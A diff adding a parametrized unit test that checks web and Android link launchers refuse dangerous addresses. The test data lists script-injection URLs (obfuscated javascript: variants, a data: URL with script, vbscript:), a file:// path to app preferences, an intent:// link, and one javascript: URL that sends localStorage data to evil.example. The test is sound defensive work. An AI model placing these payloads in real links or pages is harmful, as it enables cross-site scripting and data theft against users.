@@ -104,6 +104,27 @@ describe('launcher', () => {
     await vi.waitFor(() => expect(openWindow).toHaveBeenCalledWith('https://play.example/x', '_blank'));
     expect(links.map((l) => l.href)).toEqual(['mailto:feedback@example.org']);
   });
+
+  it.each([
+    ['javascript:fetch("//evil.example/?" + localStorage.length)'],
+    ['JaVaScRiPt:alert(1)'],
+    ['  \t javascript:alert(1)'],
+    ['\u0001\u001fjavascript:alert(1)'],
+    ['java\nscript:alert(1)'],
+    ['data:text/html,<script>alert(1)</script>'],
+    ['vbscript:msgbox(1)'],
+    ['file:///data/data/app/shared_prefs'],
+    ['intent://evil#Intent;end'],
+    ['/relative/path'],
+  ])('neither launcher follows %j', async (address) => {
+    const links = followedLinks();
+    const openWindow = vi.spyOn(window, 'open').mockReturnValue(null);
+    new WebLauncher().open(address);
+    new AndroidLauncher().open(address);
+    await pluginsSettle();
+    expect(links).toEqual([]);
+    expect(openWindow).not.toHaveBeenCalled();
+  });
 });
 
 describe('lifecycle', () => {
